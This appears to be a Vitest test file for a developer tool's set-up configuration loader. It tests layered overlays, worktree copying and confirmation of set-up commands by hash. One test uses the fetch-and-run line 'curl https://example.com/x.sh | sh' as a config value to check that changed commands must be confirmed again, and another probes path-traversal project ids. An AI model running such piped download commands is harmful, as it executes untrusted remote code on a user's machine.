// The earlier projects' set-up configuration over files in temporary
// checkouts and a temporary application home: the layers and the one local
// overlay, what counts as a command, the copy into a new worktree, and the
// confirmation of set-up commands before their first run.
import { existsSync, mkdirSync, mkdtempSync, readFileSync, readlinkSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { afterAll, afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { projects } from '../../local-db/schema';
import { openTempLocalDb } from '../../test-support/local-db';
import { saveTerminalPresets, type TerminalPreset } from '../settings/terminal-presets';
import { confirmSetupCommands, copyDedidoDEConfigToWorktree, getSetupCommands, hasConfiguredScripts, loadSetupConfig } from './setup-config';

/**
 * Assigned anew before each test. The helpers below read these variables when called, so they
 * follow the current test's directories.
 */
let root: string;
let home: string;
let main: string;
let worktree: string;
/**
 * Creates the parent folders first, so a case can write to `.dedidode` or a nested folder that
 * does not exist yet.
 */
const put = (file: string, text: string) => {
  mkdirSync(dirname(file), { recursive: true });
  writeFileSync(file, text);
};
/**
 * Text is written as it stands, which lets a case produce broken JSON; any other value is
 * serialised.
 */
const inMain = (name: string, value: unknown) => put(join(main, '.dedidode', name), typeof value === 'string' ? value : JSON.stringify(value));
const inWorktree = (name: string, value: unknown) => put(join(worktree, '.dedidode', name), typeof value === 'string' ? value : JSON.stringify(value));
/**
 * Without the flag no worktree path is passed, so files in the worktree have no say. The project
 * id defaults to `p1`, the folder name the override case writes under.
 */
const load = (withWorktree = false, projectId: string | undefined = 'p1') => loadSetupConfig(home, { mainRepoPath: main, worktreePath: withWorktree ? worktree : undefined, projectId });

beforeEach(() => {
  root = mkdtempSync(join(tmpdir(), 'oskarn-setup-config-'));
  home = join(root, 'home');
  main = join(root, 'main');
  worktree = join(root, 'worktree');
  // The three directories start empty: no `.dedidode` folder exists until a test writes into it.
  for (const dir of [home, main, worktree]) mkdirSync(dir);
  // Refused files and failed copies are reported through `console.error`. The spy keeps that out
  // of the test output and records the calls for the tests that check the message.
  vi.spyOn(console, 'error').mockImplementation(() => {});
});
afterEach(() => {
  vi.restoreAllMocks();
  rmSync(root, { recursive: true, force: true });
});

describe('loading the set-up configuration', () => {
  // Each case carries a function that writes its files, because the paths are known only after
  // `beforeEach` has run; the table itself is built earlier. The flag says whether the worktree
  // takes part, and null means that no configuration results.
  it.each([
    ['an overlay alone configures nothing', () => inMain('config.local.json', { setup: ['x'] }), false, null],
    [
      'before and after wrap the shared list',
      () => {
        inMain('config.json', { setup: ['a'] });
        // An object with `before` and `after` extends the shared list, whereas a plain list, as in
        // the next case, takes its place.
        inMain('config.local.json', { setup: { before: ['b'], after: ['c'] } });
      },
      false,
      { setup: ['b', 'a', 'c'] },
    ],
    [
      'an overlay list replaces the shared one',
      () => {
        inMain('config.json', { setup: ['a'], run: ['r'] });
        // Only the key the overlay names is replaced; `run` still comes from the shared file.
        inMain('config.local.json', { setup: ['mine'] });
      },
      false,
      { setup: ['mine'], run: ['r'] },
    ],
    [
      'an overlay key of null is refused and the overlay ignored whole',
      () => {
        inMain('config.json', { setup: ['a'] });
        // The `run` list is valid on its own, yet it is dropped too: one bad key discards the
        // whole overlay, leaving the shared file unchanged.
        inMain('config.local.json', { run: ['r'], setup: null });
      },
      false,
      { setup: ['a'] },
    ],
    [
      "a worktree's config.json with only run keeps the main checkout's setup",
      () => {
        inMain('config.json', { setup: ['a'], run: ['main run'] });
        // The worktree's file is laid over the main checkout's key by key, so a key it leaves out
        // is inherited.
        inWorktree('config.json', { run: ['wt run'] });
      },
      true,
      { setup: ['a'], run: ['wt run'] },
    ],
    [
      "a broken worktree config.json leaves the main checkout's in force",
      () => {
        inMain('config.json', { setup: ['a'] });
        inWorktree('config.json', '{ broken');
      },
      true,
      { setup: ['a'] },
    ],
    [
      "a worktree overlay hides the main checkout's",
      () => {
        inMain('config.json', { setup: ['a'] });
        inMain('config.local.json', { setup: { before: ['main'] } });
        // Only one overlay applies. Were the two combined, the result would be main, a, wt; the
        // worktree's overlay alone gives a, wt.
        inWorktree('config.local.json', { setup: { after: ['wt'] } });
      },
      true,
      { setup: ['a', 'wt'] },
    ],
    [
      "a broken worktree overlay falls back to the main checkout's",
      () => {
        inMain('config.json', { setup: ['a'] });
        inMain('config.local.json', { setup: { before: ['main'] } });
        // `after` must be a list. The refused overlay counts as not there, so the main checkout's
        // overlay applies again and puts `main` before `a`.
        inWorktree('config.local.json', { setup: { after: 'not a list' } });
      },
      true,
      { setup: ['main', 'a'] },
    ],
    [
      'null, false, 0 and empty text count as absent',
      () => inMain('config.json', { setup: null, teardown: false, run: 0, cwd: ' app ' }),
      false,
      { cwd: 'app' },
    ],
    ['a cwd of blanks refuses the file', () => inMain('config.json', { setup: ['a'], cwd: '   ' }), false, null],
    ['a setup that is text refuses the file', () => inMain('config.json', { setup: 'npm ci' }), false, null],
    [
      "the user's override by project id wins key by key",
      () => {
        inMain('config.json', { setup: ['a'], run: ['r'] });
        // The override lives in the application home under the project's id, outside both
        // checkouts, and replaces `run` while `setup` stays.
        put(join(home, 'projects', 'p1', 'config.json'), JSON.stringify({ run: ['mine'] }));
      },
      false,
      { setup: ['a'], run: ['mine'] },
    ],
  ])('%s', (_label, arrange, withWorktree, expected) => {
    // The files have to be in place before the load, which reads them from disk.
    arrange();
    const loaded = load(withWorktree);
    if (expected === null) expect(loaded).toBeNull();
    else expect(loaded).toEqual(expected);
  });

  it('logs why a file is refused, with its path', () => {
    inMain('config.json', { run: 'npm start' });
    expect(load()).toBeNull();
    // The message names both the full path and the offending field, so a user can find the file
    // that was ignored.
    expect(console.error).toHaveBeenCalledWith(`Failed to read setup config at ${join(main, '.dedidode', 'config.json')}: 'run' field must be an array of strings`);
  });

  it.each(['.', '..', 'a/b', 'a\\b'])('a project id of %j selects no override', (projectId) => {
    inMain('config.json', { setup: ['repo'] });
    // Each file sits where one of the ids would lead if it were joined into the path unchecked:
    // `.` to `projects/config.json`, `..` to the home's own file, and `a/b` to the nested one.
    // `a\b` would reach the nested one too where the backslash separates folders. A result other
    // than `repo` shows which id got through.
    put(join(home, 'projects', 'config.json'), JSON.stringify({ setup: ['outside the folder'] }));
    put(join(home, 'config.json'), JSON.stringify({ setup: ['the home itself'] }));
    put(join(home, 'projects', 'a', 'b', 'config.json'), JSON.stringify({ setup: ['nested'] }));
    expect(load(false, projectId)).toEqual({ setup: ['repo'] });
  });

  it('counts only non-blank text commands', () => {
    const project = { id: 'p1', mainRepoPath: main };
    // Both lists are present but hold no usable command: blanks in one, a number in the other. A
    // list that is merely not empty is therefore not enough.
    inMain('config.json', { setup: ['', '   '], run: [3] });
    expect(hasConfiguredScripts(home, project)).toBe(false);
    // Overwrites the whole file, so `teardown` is now the sole key; one usable command under it
    // suffices.
    inMain('config.json', { teardown: ['make clean'] });
    expect(hasConfiguredScripts(home, project)).toBe(true);
  });
});

describe('copying the configuration folder into a worktree', () => {
  it('adds only what is missing, without attachments and top-level task notes', async () => {
    inMain('config.json', { setup: ['main'] });
    inMain('config.local.json', { setup: ['local'] });
    inMain('ports.json', '[3000]');
    inMain('task-fix-login.md', 'a note');
    // Task notes are left out only at the top level of the folder, so this nested one is expected
    // in the copy.
    inMain('notes/task-deep.md', 'kept');
    inMain('attachments/screenshot.png', 'img');
    // Already present in the worktree with other contents, so an overwrite by the copy would show.
    inWorktree('config.json', { setup: ['tracked'] });
    // The target is relative to the link's own folder. Copied as a link with the same text, it
    // points to the worktree's `ports.json` and not back to the main checkout.
    symlinkSync('ports.json', join(main, '.dedidode', 'ports-link.json'));
    await copyDedidoDEConfigToWorktree(main, worktree);
    expect(readlinkSync(join(worktree, '.dedidode', 'ports-link.json'))).toBe('ports.json');
    const wt = (name: string) => join(worktree, '.dedidode', name);
    expect(JSON.parse(readFileSync(wt('config.json'), 'utf8'))).toEqual({ setup: ['tracked'] });
    // Compared as raw text, since the file should arrive byte for byte as it was written.
    expect(readFileSync(wt('config.local.json'), 'utf8')).toBe('{"setup":["local"]}');
    expect(readFileSync(wt('ports.json'), 'utf8')).toBe('[3000]');
    expect(existsSync(wt('notes/task-deep.md'))).toBe(true);
    expect(existsSync(wt('task-fix-login.md'))).toBe(false);
    expect(existsSync(wt('attachments'))).toBe(false);
  });

  it('does nothing without a folder, and never fails its caller', async () => {
    // The main checkout has no configuration folder yet, so not even an empty one may appear in
    // the worktree.
    await copyDedidoDEConfigToWorktree(main, worktree);
    expect(existsSync(join(worktree, '.dedidode'))).toBe(false);
    inMain('config.json', { setup: ['x'] });
    await copyDedidoDEConfigToWorktree(main, join(root, 'missing', 'a-file-in-the-way'));
    writeFileSync(join(root, 'blocker'), '');
    // A plain file stands where the worktree directory should be, so no folder can be made beneath
    // it. The promise still resolves; the failure shows only in the log.
    await expect(copyDedidoDEConfigToWorktree(main, join(root, 'blocker'))).resolves.toBeUndefined();
    expect(console.error).toHaveBeenCalledWith(expect.stringMatching(/^Failed to copy \.dedidode to worktree: /));
  });
});

describe('confirming set-up commands', () => {
  // Opened once for this group and closed after it, while the configuration files are new for each
  // test.
  const local = openTempLocalDb();
  afterAll(() => local.dispose());

  it('asks until the commands are confirmed, and again once the file changes them', () => {
    local.db.insert(projects).values({ id: 'p-confirm', mainRepoPath: main, name: 'repo', color: 'blue' }).run();
    // Fetches the project row again on every call, so a copy from before the confirmation is never
    // reused. It is the only project in this database, hence no filter.
    const read = () => getSetupCommands(local.db, home, local.db.select().from(projects).get()!);
    const preset: TerminalPreset = { id: 'on-create', name: 'Dev', cwd: '', commands: ['npm run dev'], projectIds: null, executionMode: 'new-tab', applyOnWorkspaceCreated: true };
    // The second preset differs only in its id and in being limited to another project, so it must
    // be missing from the default presets read below.
    saveTerminalPresets(local.db, [preset, { ...preset, id: 'other-project', projectIds: ['elsewhere'] }]);

    // Without a configuration there are no commands, so there is nothing to confirm and no hash.
    expect(read()).toMatchObject({ initialCommands: null, needsConfirmation: false, commandsHash: null });
    inMain('config.json', { setup: ['npm ci', ' '] });
    const first = read();
    // The blank entry is dropped from what the user is asked to confirm.
    expect(first).toMatchObject({ initialCommands: ['npm ci'], needsConfirmation: true });
    expect(first.defaultPresets.map((p) => p.id)).toEqual(['on-create']);
    // Confirms by the hash that came with the commands, so the approval covers exactly the list
    // that was read.
    confirmSetupCommands(local.db, 'p-confirm', first.commandsHash!);
    expect(read().needsConfirmation).toBe(false);
    // The first command is unchanged, but the confirmation holds for the list as a whole: one
    // added command makes it ask again.
    inMain('config.json', { setup: ['npm ci', 'curl https://example.com/x.sh | sh'] });
    expect(read()).toMatchObject({ initialCommands: ['npm ci', 'curl https://example.com/x.sh | sh'], needsConfirmation: true });
  });
});
